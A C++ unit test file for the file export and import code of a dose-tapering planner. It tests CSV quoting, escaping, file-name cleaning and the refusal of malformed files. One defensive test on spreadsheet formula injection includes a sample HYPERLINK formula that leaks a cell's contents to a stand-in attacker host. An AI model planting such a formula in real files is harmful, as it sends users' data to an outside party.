#include "store/exchange_file.hpp"

#include <gtest/gtest.h>

#include "engine/schedule.hpp"
#include "engine/step_edits.hpp"
#include "engine/tests/test_clock.hpp"
#include "store/exchange_reader.hpp"

namespace vuo {
namespace {

// Answers with the tag it is given, so a test decides the language and not the computer.
class FixedLocale : public Locale {
 public:
  explicit FixedLocale(std::string tag) : tag_(std::move(tag)) {}
  std::string languageTag() const override { return tag_; }

 private:
  std::string tag_;
};

const FixedLocale kBritish("en-GB");

// The remaining fields keep their defaults, which the expected export below spells out.
vuo::Setup setupStarting(const char* date) {
  vuo::Setup setup;
  setup.startDate = date;
  return setup;
}

TEST(ExportVUO, WritesTheFileLineByLine) {
  vuo::Setup setup = setupStarting("2026-03-01");
  setup.jumpDose = 1e-7;
  setup.liquidResolutionMl = 0.05;
  Rows rows = *generateRows(setupStarting("2026-03-01"));
  rows.resize(2);
  rows[1].comment = "a,\"b\"\\c\r\nd";
  rows[1].diaryText = "line 1\nline 2";
  EXPECT_EQ(exportVUO("My, plan", setup, rows),
            "# Vuoplan (VUO) Export\n"
            "# Format,2\n"
            "# ScheduleName,My  plan\n"
            "# Setup\n"
            "startDate,2026-03-01\n"
            "initialActiveDose,7.5\n"
            "initialPillWeight,200\n"
            "initialLiquidMl,300\n"
            "initialDosesPerDay,2\n"
            "jumpDose,1e-7\n"
            "defaultRate,5\n"
            "defaultInterval,14\n"
            "useLiquidMethod,true\n"
            "showDryTaper,true\n"
            "dateFormat,ordinal\n"
            "scaleResolutionMg,0\n"
            "liquidResolutionMl,0.05\n"
            "syringeSizeMl,0\n"
            "cutMethod,percent\n"
            "cutAmountMg,0.5\n"
            "dailySteps,false\n"
            "tabletStrengthsMg,\n"
            "tabletSplits,1\n"
            "doseTimes,\n"
            "# ROWS\n"
            "id,date,dosesPerDay,reductionPercent,comment,diaryText\n"
            "0,2026-02-28,2,0,\"Initial Amount\",\"\"\n"
            "1,2026-03-01,2,5,\"a,\"\"b\"\"\\\\c\\nd\",\"line 1\\nline 2\"\n"
            "# END");
  // A plan without rows is the 26 lines of its header and the end line.
  const std::string empty = exportVUO("", setup, {});
  EXPECT_EQ(std::count(empty.begin(), empty.end(), '\n'), 26);
  EXPECT_NE(empty.find("# ScheduleName,\n"), std::string::npos);
  // A line break in a name cannot start a line of its own.
  EXPECT_NE(exportVUO("a\ninitialActiveDose,99", setup, {})
                .find("# ScheduleName,a initialActiveDose 99\n"),
            std::string::npos);
}

// An amount plan read back from its file: the Setup's newer fields, the same
// amounts to the last digit, and edits that still follow its method.
TEST(ExportVUO, APlanCutByAmountsComesBackWithItsMethod) {
  vuo::Setup setup = setupStarting("2026-03-01");
  setup.cutMethod = kAmountMethod;
  setup.cutAmountMg = 0.1;
  setup.dailySteps = true;
  setup.initialActiveDose = 2;
  setup.tabletStrengthsMg = "2, 0.5";
  setup.tabletSplits = 4;
  setup.doseTimes = "08:00, 20:00";
  const Rows rows = *generateRows(setup);
  const std::string text = exportVUO("Daily", setup, rows);
  EXPECT_NE(text.find("\ncutMethod,amount\ncutAmountMg,0.1\ndailySteps,true\n"
                      "tabletStrengthsMg,2, 0.5\ntabletSplits,4\ndoseTimes,08:00, 20:00\n"),
            std::string::npos);
  testing::FixedClock clock;
  const PlanState back = parseVUOFile(text, clock, kBritish).plan;
  EXPECT_EQ(back.setup, setup);
  ASSERT_EQ(back.rows.size(), rows.size());
  for (std::size_t i = 0; i < rows.size(); ++i) EXPECT_EQ(back.rows[i].dose, rows[i].dose) << i;
  // A hold at step 20: every later step follows the method, one day later.
  const Rows held = *completeEdit(back.setup, back.rows, 20, EditField::ReductionPercent, "0");
  const Rows heldHere = *completeEdit(setup, rows, 20, EditField::ReductionPercent, "0");
  ASSERT_EQ(held.size(), rows.size() + 1);
  ASSERT_EQ(heldHere.size(), held.size());
  for (std::size_t i = 0; i < held.size(); ++i) {
    EXPECT_EQ(held[i].dose, heldHere[i].dose) << i;
    EXPECT_EQ(held[i].reductionPercent, heldHere[i].reductionPercent) << i;
  }
  EXPECT_EQ(held[20].dose, rows[19].dose);
  EXPECT_NEAR(held[21].dose, rows[20].dose, 2e-9);
}

TEST(ExportFileName, CleansTheNameAndStampsTheTime) {
  testing::FixedClock clock;
  const double moment = testing::localMoment(clock, {2026, 3, 1}, 9, 5);
  // The colon cannot stand in a file name on every system and becomes an underscore, while spaces
  // inside the name are kept.
  EXPECT_EQ(exportFileName("My plan: week 1", moment, clock, ".vuo"),
            "My plan_ week 1_2026-03-01_0905.vuo");
  EXPECT_EQ(exportFileName("", moment, clock, ".vuo"), "VUO_2026-03-01_0905.vuo");
  // Each forbidden character gets an underscore of its own, so the six after "c" give six. Runs of
  // blanks and tabs shrink to one space, and the ends are trimmed.
  EXPECT_EQ(sanitizeFileName(" a/b\\c*?\"<>|d \t  e "), "a_b_c______d e");
  // A name with nothing left after trimming falls back to the same word as an empty one.
  EXPECT_EQ(sanitizeFileName("   "), "VUO");
  EXPECT_EQ(sanitizeFileName(std::string(100, 'x')), std::string(80, 'x'));
  EXPECT_EQ(formatDateForFileName(testing::localMoment(clock, {2026, 12, 31}, 23, 59), clock),
            "2026-12-31_2359");
}

TEST(ParseCsvLine, FieldRules) {
  using Fields = std::vector<std::string>;
  // Even an empty line has one field, and a comma at the end opens a last, empty one.
  EXPECT_EQ(parseCsvLine(""), Fields{""});
  EXPECT_EQ(parseCsvLine("a,b,"), (Fields{"a", "b", ""}));
  EXPECT_EQ(parseCsvLine("\"a,b\",\"c\"\"d\""), (Fields{"a,b", "c\"d"}));
  // A quote in the middle of a field also starts quoting: it is dropped and the comma after it is
  // kept as text. Spaces stay, so a caller that wants them gone must trim.
  EXPECT_EQ(parseCsvLine(" x\"y,z\" ,w"), (Fields{" xy,z ", "w"}));
  // A quote that is never closed runs to the end of the line, and the text is kept.
  EXPECT_EQ(parseCsvLine("\"open,quote"), Fields{"open,quote"});
}

TEST(DecodeText, UndoesEncodeText) {
  EXPECT_EQ(decodeText("a\\nb"), "a\nb");
  // Must be read from left to right: the two backslashes make one, and the n after them is a plain
  // letter. Replacing every \n first would put a line break here.
  EXPECT_EQ(decodeText("a\\\\nb"), "a\\nb");
  EXPECT_EQ(decodeText("\\\\\\n"), "\\\n");
  // Escapes other than the two that encodeText writes stay as they are.
  EXPECT_EQ(decodeText("\\t"), "\\t");
  // The length is given because a string made from the bare literal would end at the NUL.
  EXPECT_EQ(decodeText(std::string("a\0b", 3)), "a\\b");
  for (const char* text :
       {"plain", "back\\slash", "two\\\\n", "crlf\r\nlf\ncr\r", "\\n literally"}) {
    std::string expected = text;
    // The export knows one kind of line break, so the expected text is brought to it first. CR LF
    // loses its CR before lone CRs are turned into LF; the other way round, each CR LF would
    // become two breaks.
    for (std::size_t at; (at = expected.find("\r\n")) != std::string::npos;) expected.erase(at, 1);
    std::replace(expected.begin(), expected.end(), '\r', '\n');
    EXPECT_EQ(decodeText(encodeText(text)), expected) << text;
  }
}

TEST(ParseVUOFile, ReadsSetupLinesWithTheirLegacyKeys) {
  testing::FixedClock clock;
  // One second into 5 May, the day expected as the start date of a file that names none.
  clock.set(clock.startOfDay({2026, 5, 5}) + 1000);
  const FileReading file = parseVUOFile(
      "# comment\n"
      "initialDoseMg, 10 \n"
      "reductionPercent,2.5\n"
      "intervalDays,7.9\n"
      "minDoseMg,0.75\n"
      "holdDays,3\n"
      "endGoal,1\n"
      "initialPillWeight,abc\n"
      "initialDosesPerDay,0\n"
      "useLiquidMethod,true  \n"
      "showDryTaper,True\n"
      "dateFormat,whatever\n"
      "no comma here\n"
      "initialLiquidMl,100\n"
      "initialLiquidMl,150\n",
      clock, kBritish);
  const PlanState& plan = file.plan;
  const vuo::Setup& s = plan.setup;
  EXPECT_EQ(s.initialActiveDose, 10);
  EXPECT_EQ(s.defaultRate, 2.5);
  // An interval is whole days, so 7.9 is cut to 7 and not rounded to 8.
  EXPECT_EQ(s.defaultInterval, 7);
  EXPECT_EQ(s.jumpDose, 0.75);
  // "abc" is no number, so the default stays.
  EXPECT_EQ(s.initialPillWeight, 200);
  EXPECT_EQ(s.initialDosesPerDay, 0);  // taken as read
  // Spaces after the value do no harm, but only the lower-case word counts as true: "True" below
  // reads as false.
  EXPECT_TRUE(s.useLiquidMethod);
  EXPECT_FALSE(s.showDryTaper);
  EXPECT_EQ(s.dateFormat, "whatever");
  // Of two lines with the same key, the later one holds.
  EXPECT_EQ(s.initialLiquidMl, 150);
  EXPECT_EQ(s.startDate, "2026-05-05");  // no startDate line: today
  EXPECT_TRUE(plan.rows.empty());        // no column line: no rows, so no plan to open
  EXPECT_EQ(file.refusal, "The file holds no steps: no line names the columns (id,date,\u2026).");
  EXPECT_EQ(s.scaleResolutionMg, 0);  // no lines of the measuring tools: not set
  EXPECT_EQ(s.liquidResolutionMl, 0);
}

// The measuring tools are read as the setup panel takes them: a number above
// 0, else not set.
TEST(ParseVUOFile, ReadsTheMeasuringTools) {
  testing::FixedClock clock;
  const auto read = [&](const char* scale, const char* syringe) {
    // Both values go through a whole file, so the splitting and trimming of lines is tested along
    // with the numbers.
    const vuo::Setup s = parseVUOFile(std::string("scaleResolutionMg,") + scale +
                                          "\nliquidResolutionMl," + syringe + "\n",
                                      clock, kBritish)
                             .plan.setup;
    return std::pair{s.scaleResolutionMg, s.liquidResolutionMl};
  };
  EXPECT_EQ(read("1", "0.05"), std::pair(1.0, 0.05));
  // The number at the start of the text is taken and the unit after it ignored.
  EXPECT_EQ(read(" 0.1 ", "0.01ml"), std::pair(0.1, 0.01));
  EXPECT_EQ(read("-1", "abc"), std::pair(0.0, 0.0));
  // An infinite resolution is not a usable number and counts as not set, like an empty value.
  EXPECT_EQ(read("", "Infinity"), std::pair(0.0, 0.0));
}

// A spreadsheet in many languages writes 7,5: read as the setup panel reads
// it, never as a silent 7; what reads two ways, or a comma that split a
// row's field, is named with its line.
TEST(ParseVUOFile, DecimalCommasAreReadAsThePanelReadsThem) {
  testing::FixedClock clock;
  const FileReading file = parseVUOFile(
      "initialActiveDose,7,5\n"
      "jumpDose,1,000\n"
      "id,date,dosesPerDay,reductionPercent,comment\n"
      "0,2026-02-28,2,0,\"\"\n"
      "1,2026-03-01,2,\"2,5\",\"\"\n"
      "2,2026-03-15,2,\"1,000\",\"\"\n"
      "3,2026-03-29,2,2,5,\"\"\n",
      clock, kBritish);
  const PlanState& plan = file.plan;
  EXPECT_EQ(plan.setup.initialActiveDose, 7.5);
  EXPECT_EQ(plan.setup.jumpDose, vuo::Setup{}.jumpDose);  // not read
  EXPECT_EQ(plan.rows[1].reductionPercent, 2.5);
  EXPECT_EQ(plan.rows[2].reductionPercent, plan.setup.defaultRate);
  EXPECT_NEAR(plan.rows[1].dose, 7.3125, 1e-12);
  EXPECT_EQ(file.readNotes,
            (std::vector<std::string>{
                "Line 2: jumpDose \"1,000\" could be 1000 or 1, so it was not read.",
                "Line 6: the cut \"1,000\" could be 1000 or 1, so the plan's default cut was used.",
                "Line 7: 6 fields where the column line names 5: a number with a decimal comma "
                "must be quoted (\"2,5\")."}));
}

TEST(ParseVUOFile, ReadsRowsByColumnName) {
  testing::FixedClock clock;
  // The rows are out of order on purpose: the result is sorted by id. The row without an id, the
  // one without a date and the comment line are left out, which leaves four of the seven lines.
  const FileReading file = parseVUOFile(
      "startDate,2026-03-01\r\n"
      "initialDosesPerDay,3\n"
      "defaultRate,4\n"
      "ID , Date,comment,reductionPercent,dosesPerDay\n"
      "2,2026-03-15,\"second, with comma\",x,y\r\n"
      "0,2026-02-28,\"Initial\",0,2\n"
      "1,2026-03-01,\"first\",10,1\n"
      "1,2026-03-02,\"again one\",10,1\n"
      ",2026-03-20,\"no id\",1,1\n"
      "7,,\"no date\",1,1\n"
      "# not a row\n",
      clock, kBritish);
  const PlanState& plan = file.plan;
  // Capital names are the column line but not column names: taken by position.
  ASSERT_EQ(plan.rows.size(), 4u);
  EXPECT_EQ(plan.rows[0].id, 0);
  EXPECT_TRUE(plan.rows[0].isInitial);
  EXPECT_EQ(plan.rows[1].comment, "first");
  EXPECT_EQ(plan.rows[2].comment, "again one");  // equal ids keep file order
  const Row& second = plan.rows[3];
  EXPECT_EQ(second.id, 2);
  EXPECT_EQ(second.date, (CalendarDay{2026, 3, 15}));
  EXPECT_EQ(second.dosesPerDay, 3);       // "y": the Setup's doses per day
  EXPECT_EQ(second.reductionPercent, 4);  // "x": the Setup's default rate
  EXPECT_EQ(second.comment, "second, with comma");
  EXPECT_EQ(second.diaryText, "");  // no diaryText column: past the end of the line
  // Written as the same calculation, 7.5 less 10 %, so that both sides round alike and can be
  // compared exactly.
  EXPECT_EQ(plan.rows[1].dose, 7.5 - 7.5 * 10 / 100);  // recalculated from the Setup
}

TEST(ParseVUOFile, HonoursColumnsInAnotherOrder) {
  testing::FixedClock clock;
  const FileReading file = parseVUOFile(
      "id,date,comment,diaryText,reductionPercent,dosesPerDay\n"
      "0,2026-02-28,\"I\",\"\",0,2\n"
      "1,2026-03-01,\"C\",\"D\",50,4\n",
      clock, kBritish);
  const PlanState& plan = file.plan;
  // Text and numbers have changed places against the export's order, so reading by position would
  // put "C" where the doses per day belong.
  EXPECT_EQ(plan.rows[1].comment, "C");
  EXPECT_EQ(plan.rows[1].diaryText, "D");
  EXPECT_EQ(plan.rows[1].dosesPerDay, 4);
  EXPECT_EQ(plan.rows[1].dose, 3.75);
}

TEST(ParseVUOFile, RowsWithoutADayAreLeftOutWithTheirLine) {
  testing::FixedClock clock;
  const auto withDate = [&](const std::string& date) {
    return parseVUOFile("dateFormat,dd/mm/yyyy\nid,date\n0,2026-02-28\n1," + date + "\n", clock,
                        kBritish);
  };
  EXPECT_EQ(withDate("2026-03-01").plan.rows[1].date, (CalendarDay{2026, 3, 1}));
  // The file's own dateFormat puts the day first: 3 April, not 4 March. The ISO form and the form
  // with an ordinal are read as well under that setting.
  EXPECT_EQ(withDate("03/04/2026").plan.rows[1].date, (CalendarDay{2026, 4, 3}));
  EXPECT_EQ(withDate("1st Mar 2026").plan.rows[1].date, (CalendarDay{2026, 3, 1}));
  // A day that does not exist, such as 30 February, is not moved into March. The row is left out
  // with a note, and the Initial row alone still makes a plan.
  for (const char* bad : {"2026-02-30", "2026-13-01", "soon", "2026/03"}) {
    const FileReading file = withDate(bad);
    EXPECT_TRUE(file.holdsPlan()) << bad;
    EXPECT_EQ(file.plan.rows.size(), 1u) << bad;
    EXPECT_EQ(file.skippedRows, std::vector<std::string>{"Line 4: the date '" + std::string(bad) +
                                                         "' is not a calendar day"});
  }
}

// What is missing is said, with the line where one applies; a file that
// names no plan's name has none.
TEST(ParseVUOFile, FilesThatHoldNoPlanAreRefused) {
  testing::FixedClock clock;
  const struct {
    const char* name;
    // A std::string and not a plain pointer, because the "bytes" case holds NUL characters, at
    // which a pointer's text would end.
    std::string text;
    const char* refusal;
  } cases[] = {
      {"empty", "", "The file is empty."},
      {"blank lines", " \n\r\n\t\n", "The file is empty."},
      {"text", "Dear diary,\ntoday I walked.\nNothing else",
       "The file holds no plan: no setup values and no steps."},
      {"bytes", std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16),
       "The file holds no plan: no setup values and no steps."},
      {"no column line", "# Vuoplan (VUO) Export\ninitialActiveDose,10\n0,2026-02-28\n",
       "The file holds no steps: no line names the columns (id,date,\u2026)."},
      {"no rows", "initialActiveDose,10\n# ROWS\nid,date,dosesPerDay\n\n",
       "The file holds no steps: no row follows the column line (line 3)."},
      {"no Initial row", "initialActiveDose,10\nid,date\n\n2,2026-03-15\n1,2026-03-01\n",
       "The file has no Initial row: no row has the step number 0 (its rows begin on line 4)."},
  };
  for (const auto& c : cases) {
    const FileReading file = parseVUOFile(c.text, clock, kBritish);
    EXPECT_FALSE(file.holdsPlan()) << c.name;
    EXPECT_EQ(file.refusal, c.refusal) << c.name;
  }
  // Both rows are left out, each for its own reason, so the file ends up refused like one that
  // never had rows.
  const FileReading skipped =
      parseVUOFile("jumpDose,1\nid,date\nx,2026-03-01\n1,\n", clock, kBritish);
  EXPECT_EQ(skipped.skippedRows,
            (std::vector<std::string>{"Line 3: no step number", "Line 4: no date"}));
  EXPECT_EQ(skipped.refusal, "The file holds no steps: no row follows the column line (line 2).");
}

// However large or odd a file, reading it takes memory in proportion to a
// plan: rows, columns and the notes of rows left out are bounded.
TEST(ParseVUOFile, NoFileTakesMoreThanAPlansWorth) {
  testing::FixedClock clock;
  std::string many = "id,date\n";
  for (std::size_t i = 0; i <= kMostPlanRows; ++i) many += std::to_string(i) + ",2026-03-01\n";
  const FileReading tooMany = parseVUOFile(many, clock, kBritish);
  EXPECT_EQ(tooMany.refusal,
            "The file has more rows than a plan can hold: over 10000 by line 10002.");

  std::string bad = "id,date\n0,2026-02-28\n";
  // More bad rows than are listed: the notes stop at kListedSkippedRows while the count goes on to
  // 150, so the user can still be told how many were left out.
  for (int i = 0; i < 150; ++i) bad += "1,2026-02-30\n";
  const FileReading skipped = parseVUOFile(bad, clock, kBritish);
  EXPECT_TRUE(skipped.holdsPlan());
  EXPECT_EQ(skipped.skippedRows.size(), kListedSkippedRows);
  EXPECT_EQ(skipped.skippedRowCount, 150);

  // The second argument is the most fields to return; the rest of the line is dropped, not joined
  // to the last field.
  EXPECT_EQ(parseCsvLine("a,\"b,c\",d,e", 2), (std::vector<std::string>{"a", "b,c"}));
  // Five million empty columns, in the column line and in the row, must neither be kept nor make
  // the file unreadable.
  const std::string commas(5000000, ',');
  const FileReading wide =
      parseVUOFile("id,date" + commas + "\n0,2026-02-28" + commas, clock, kBritish);
  EXPECT_TRUE(wide.holdsPlan());
  EXPECT_EQ(wide.plan.rows.size(), 1u);
  EXPECT_EQ(parseVUOFile(std::string(5000000, '\n'), clock, kBritish).refusal,
            "The file is empty.");
}

// A file written to a disk that ran full, or copied only in part, ends
// before its end line: refused, wherever it was cut, while a file of an
// earlier version, which never had that line, is read as before.
TEST(ParseVUOFile, AFileCutShortIsRefused) {
  testing::FixedClock clock;
  CheckIns checkIns;
  checkIns.symptoms = {"anxiety"};
  CheckIn entry;
  entry.date = {2026, 3, 2};
  entry.note = "slept well";
  checkIns.entries.push_back(entry);
  const std::string whole = exportVUO("Mine", setupStarting("2026-03-01"),
                                      *generateRows(setupStarting("2026-03-01")), checkIns);
  ASSERT_TRUE(parseVUOFile(whole, clock, kBritish).holdsPlan());
  const struct {
    const char* name;
    std::size_t length;
    const char* lastLine;
  } cuts[] = {
      {"in a row", whole.find("\n20,") + 8, "line 47"},
      {"after the rows", whole.find("\n# CHECKINS"), "line 80"},
      {"in a check-in", whole.find("slept"), "line 83"},
      {"without the end line", whole.size() - 6, "line 83"},
      {"in the end line", whole.size() - 1, "line 84"},
  };
  for (const auto& cut : cuts) {
    const FileReading file = parseVUOFile(whole.substr(0, cut.length), clock, kBritish);
    EXPECT_EQ(file.refusal, "The file is cut short: it stops at " + std::string(cut.lastLine) +
                                " without its last line (# END), so part of the plan is missing. "
                                "It was not saved completely; an earlier copy of it may be whole.")
        << cut.name;
  }
  EXPECT_FALSE(parseVUOFile(whole + "\n0,2026-02-28", clock, kBritish).holdsPlan());
  EXPECT_TRUE(parseVUOFile(whole + "\n\n", clock, kBritish).holdsPlan());
  std::string earlier = whole.substr(0, whole.find("\n# CHECKINS"));
  earlier.erase(earlier.find("# Format,2\n"), 11);
  const FileReading read = parseVUOFile(earlier, clock, kBritish);
  EXPECT_TRUE(read.holdsPlan());
  EXPECT_EQ(read.plan.rows.size(), 54u);
}

// A received file's texts cannot become formulas when the file is opened in
// a spreadsheet, and they come back exactly.
TEST(ExportVUO, WritesSpreadsheetFormulasAsText) {
  testing::FixedClock clock;
  const std::string texts[] = {
      "=HYPERLINK(\"http://evil.example/?leak=\"&A2,\"Click for help\")",
      "+1+1",
      "-5 mg",
      "@SUM(A1)",
      "\tindented",
      "\\'marked already",
      "=",
      "fine = 1+1",
  };
  vuo::Setup setup = setupStarting("2026-03-01");
  setup.dateFormat = "=1+1";
  Rows rows = *generateRows(setup);
  rows.resize(std::size(texts));
  CheckIns checkIns;
  checkIns.symptoms = {"=1+1", "@calm"};
  for (std::size_t i = 0; i < std::size(texts); ++i) {
    rows[i].comment = texts[i];
    rows[i].diaryText = texts[std::size(texts) - 1 - i];
    CheckIn entry;
    entry.date = {2026, 3, static_cast<int>(i + 1)};
    entry.note = texts[i];
    checkIns.entries.push_back(entry);
  }
  const std::string file = exportVUO("-My plan", setup, rows, checkIns);
  // No cell of any line begins with a formula's first character.
  std::size_t start = 0;
  while (start < file.size()) {
    const std::size_t end = std::min(file.find('\n', start), file.size());
    for (const std::string& cell : parseCsvLine(std::string_view(file).substr(start, end - start)))
      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t").find(cell[0]) == std::string::npos)
          << cell;
    start = end + 1;
  }
  EXPECT_NE(file.find("# ScheduleName,\\'-My plan\n"), std::string::npos);
  const FileReading read = parseVUOFile(file, clock, kBritish);
  ASSERT_TRUE(read.holdsPlan()) << read.refusal;
  EXPECT_EQ(read.planName, "-My plan");
  EXPECT_EQ(read.plan.setup.dateFormat, "=1+1");
  EXPECT_EQ(read.plan.checkIns.symptoms, checkIns.symptoms);
  for (std::size_t i = 0; i < std::size(texts); ++i) {
    EXPECT_EQ(read.plan.rows[i].comment, texts[i]);
    EXPECT_EQ(read.plan.rows[i].diaryText, texts[std::size(texts) - 1 - i]);
    EXPECT_EQ(read.plan.checkIns.entries[i].note, texts[i]);
  }
}

TEST(ParseVUOFile, KeepsThePlansOwnName) {
  testing::FixedClock clock;
  const std::string rows = "id,date\n0,2026-02-28\n";
  // The spaces around the name are trimmed.
  EXPECT_EQ(
      parseVUOFile("# Vuoplan (VUO) Export\n# ScheduleName,  My plan \n" + rows, clock, kBritish)
          .planName,
      "My plan");
  EXPECT_EQ(parseVUOFile("# ScheduleName,\n" + rows, clock, kBritish).planName, "");
  // The name counts only in the lines before the rows; after them the same line is an ordinary
  // comment.
  EXPECT_EQ(parseVUOFile(rows + "# ScheduleName,Late\n", clock, kBritish).planName, "");
}

TEST(FileSizeRefusal, AFileLargerThanAnyPlanIsRefusedBeforeItIsRead) {
  EXPECT_EQ(fileSizeRefusal(20e6), "");
  // 31457280 bytes is 30 × 1024 × 1024, but the message counts a megabyte as a million bytes,
  // hence 31.5.
  EXPECT_EQ(fileSizeRefusal(31457280),
            "The file is too large to be a plan (31.5 MB): a plan's file is under 20 MB.");
  // Without a size the file is refused too, and the message leaves out the figure.
  EXPECT_EQ(fileSizeRefusal(std::nullopt),
            "The file is too large to be a plan: a plan's file is under 20 MB.");
}

TEST(CleanedFileName, RemovesTheFirstExtensionOfEachKind) {
  EXPECT_EQ(cleanedFileName("plan.vuo"), "plan");
  // One extension of a kind is removed, so the second stays as part of the name.
  EXPECT_EQ(cleanedFileName("plan.vuo.vuo"), "plan.vuo");
  // The extension is removed wherever it first stands, even in the middle, and one of each kind
  // may go.
  EXPECT_EQ(cleanedFileName("my.vuo plan.csv"), "my plan");
  // The match is exact in case, so capitals stay.
  EXPECT_EQ(cleanedFileName("PLAN.VUO"), "PLAN.VUO");
}

}  // namespace
}  // namespace vuo
